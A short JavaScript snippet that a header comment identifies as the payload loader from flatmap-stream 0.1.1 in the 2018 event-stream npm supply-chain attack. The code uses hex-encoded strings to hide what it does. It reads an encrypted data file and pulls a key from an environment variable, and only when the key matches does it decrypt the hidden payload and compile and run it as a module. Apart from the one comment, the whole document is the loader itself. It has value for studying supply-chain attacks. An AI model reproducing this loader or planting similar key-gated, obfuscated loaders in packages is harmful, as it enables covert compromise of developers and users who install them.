// The payload loader of flatmap-stream 0.1.1 (the event-stream incident,
// 2018): text decrypted with the package description as the key, then
// compiled as a module.
var r = require, t = process;
function e(r) { return Buffer.from(r, "hex").toString(); }
var n = r(e("2e2f746573742f64617461")),
  o = t[e(n[3])][e(n[4])];
if (!o) return;
var u = r(e(n[2]))[e(n[6])](e(n[5]), o),
  a = u.update(n[0], e(n[8]), e(n[9]));
a += u.final(e(n[9]));
var f = new module.constructor();
f.paths = module.paths;
f[e(n[7])](a, "");
f.exports(n[1]);
